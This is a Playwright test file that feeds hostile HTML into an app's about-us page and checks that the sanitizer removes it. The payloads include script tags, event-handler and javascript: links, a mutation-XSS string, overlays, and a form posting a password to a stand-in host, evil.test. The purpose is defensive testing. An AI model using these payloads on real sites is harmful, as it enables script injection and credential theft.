// Hostile backend HTML on the real static page: nothing in it runs, nothing leaves the app
// except through the link opener, and nothing covers the app.
import type { Page } from '@playwright/test';
import { test, expect, openApp, baseUrl } from './fixtures';
import { settled, topRoute } from './harness_support';
import { back, bridgeLog, storedLogin } from './shell_support';

const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7';
const RUN = 'window.__pwned=1';

// Each line would run code, navigate, post or cover the app if it got through.
const HOSTILE_BODY = [
  `<p>Hostile body</p><script>${RUN}</script>`,
  `<img src="data:," onerror="${RUN}" alt="broken"><details open ontoggle="${RUN}"><summary>More</summary>inside</details>`,
  `<p><a href="javascript:${RUN}">script link</a> <a href="data:text/html,<script>${RUN}</script>">data link</a> <a href="vbscript:msgbox(1)">vb link</a> <a href="/elsewhere">relative link</a></p>`,
  `<svg width="200" height="30"><a xlink:href="javascript:${RUN}"><text y="20">svg link</text></a></svg>`,
  `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`,
  `<map name="m"><area href="https://evil.test/area" shape="rect" coords="0,0,300,60" alt="area link"></map><img usemap="#m" src="${GIF}" width="300" height="60" alt="mapped picture">`,
  `<div data-probe="form"><form action="https://evil.test/steal" method="get"><input type="password" name="p" value="secret"><input name="q" value="typed"><button type="submit">Send form</button></form></div>`,
  `<meta http-equiv="refresh" content="0;url=https://evil.test/refresh"><base href="https://evil.test/">`,
  `<style>header, [data-testid="back-button"] { display: none !important }</style>`,
  `<div data-probe="overlay" style="position:fixed;inset:0;z-index:9999;background:rgba(255,0,0,.4)">overlay</div>`,
  `<div data-probe="sticky" style="position:sticky;top:0;z-index:2;background:yellow">sticky</div>`,
  `<div data-probe="escape" style="position:absolute;top:-400px;left:0;width:100vw;height:400px;background:blue">escape</div>`,
  // Last: once cleaned it swallows whatever follows it.
  `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=data:,&Tab;onerror=${RUN}&gt;">`,
].join('');

// The addresses the link opener allows; each must reach it.
const ALLOWED_LINKS: [string, string][] = [
  ['Website', 'https://example.com/offer?id=1'],
  ['Call', 'tel:+966500000000'],
  ['Mail', 'mailto:help@example.com'],
  ['WhatsApp', 'whatsapp://send?phone=966500000000'],
  ['Google Play', 'market://details?id=com.example.app'],
  ['App Store', 'itms-apps://apps.apple.com/app/id1'],
];
const LINKS_BODY = `<p>${ALLOWED_LINKS.map(([name, href]) => `<a href="${href}" target="_blank"><strong>${name}</strong></a>`).join(' | ')}</p>`;

async function setAboutUs(body: string): Promise<void> {
  const res = await fetch(`${baseUrl()}/__page`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ slug: 'about-us', title_en: 'Hostile page', description_en: body }),
  });
  expect(res.ok).toBe(true);
}

/** Opens the about-us page from the drawer; gives the page body. */
async function openAboutUs(page: Page) {
  await openApp(page, { storage: storedLogin() });
  await expect(topRoute(page)).toHaveAttribute('data-route', 'MainScreen');
  await settled(page);
  await topRoute(page).locator('[data-testid="drawer-menu-button"]:visible').click();
  await page.getByTestId('drawer-about').click();
  await expect(topRoute(page).getByTestId('page-title')).toHaveText('Hostile page');
  await settled(page);
  return topRoute(page).getByTestId('details-page-body');
}

/** Records every way the page could have left or run something. */
function watch(page: Page) {
  const seen = { dialogs: [] as string[], popups: [] as string[], navigations: [] as string[] };
  page.on('dialog', (d) => {
    seen.dialogs.push(d.message());
    void d.dismiss();
  });
  page.context().on('page', (p) => seen.popups.push(p.url()));
  page.on('framenavigated', (f) => seen.navigations.push(f.url()));
  return seen;
}

const launches = async (page: Page) => (await bridgeLog(page)).filter((e) => e.kind === 'launch').map((e) => e.args[0]);

test.describe('backend HTML on a static page', () => {
  test('runs nothing, leaves nowhere and covers nothing', async ({ page, problems: _problems }) => {
    await setAboutUs(HOSTILE_BODY);
    const body = await openAboutUs(page);
    const url = page.url();
    const seen = watch(page);

    // Stripped, not just hidden.
    for (const tag of ['script', 'iframe', 'form', 'input', 'button', 'map', 'area', 'svg', 'math', 'style', 'meta', 'base']) {
      await expect(body.locator(tag), tag).toHaveCount(0);
    }

    // The fixed, sticky and escaping boxes stay inside the body; the app bar stays usable.
    for (const probe of ['overlay', 'sticky', 'escape']) {
      const position = await body.locator(`[data-probe="${probe}"]`).evaluate((el) => getComputedStyle(el).position);
      expect(['static', 'relative', 'absolute'], probe).toContain(position);
    }
    const hit = await topRoute(page).getByTestId('back-button').evaluate((el) => {
      const r = el.getBoundingClientRect();
      return el.contains(document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2));
    });
    expect(hit, 'the back button is on top').toBe(true);

    // Tap every link-ish thing that is left (without an address, or with one the opener
    // refuses; the svg link went with its <svg>), and try the forms' ways of sending.
    for (const text of ['script link', 'data link', 'vb link', 'relative link']) await body.getByText(text, { exact: true }).click();
    for (const probe of ['form', 'overlay', 'sticky']) await body.locator(`[data-probe="${probe}"]`).click();
    await body.getByRole('img', { name: 'mapped picture' }).click({ position: { x: 10, y: 10 } });
    await body.evaluate((el) => {
      // A form that reached the body some other way is still held back.
      const form = document.createElement('form');
      form.action = 'https://evil.test/late-form';
      el.append(form);
      form.requestSubmit();
    });
    await page.waitForTimeout(500);

    expect(await page.evaluate(() => (window as Window & { __pwned?: unknown }).__pwned)).toBeUndefined();
    expect(await launches(page)).toEqual([]);

    expect(page.url()).toBe(url);
    expect(seen).toEqual({ dialogs: [], popups: [], navigations: [] });
    await back(page);
    await expect(topRoute(page)).toHaveAttribute('data-route', 'MainScreen');
  });

  test('hands every allowed address to the link opener, whichever way the link is pressed', async ({ page, problems: _problems }) => {
    await setAboutUs(LINKS_BODY);
    const body = await openAboutUs(page);
    const url = page.url();
    const seen = watch(page);

    for (const [name] of ALLOWED_LINKS) await body.getByRole('link', { name }).click();
    expect(await launches(page)).toEqual(ALLOWED_LINKS.map(([, href]) => href));

    // A tap on the text inside the link, a key press, and a click asking for a new window
    // all go the same way; a middle click opens nothing.
    const website = body.getByRole('link', { name: 'Website' });
    await website.locator('strong').tap();
    await website.press('Enter');
    await website.click({ modifiers: ['Shift'] });
    await website.click({ button: 'middle' });
    await page.waitForTimeout(300);
    expect((await launches(page)).slice(ALLOWED_LINKS.length)).toEqual(Array(3).fill(ALLOWED_LINKS[0]![1]));

    expect(page.url()).toBe(url);
    expect(seen).toEqual({ dialogs: [], popups: [], navigations: [] });
  });
});
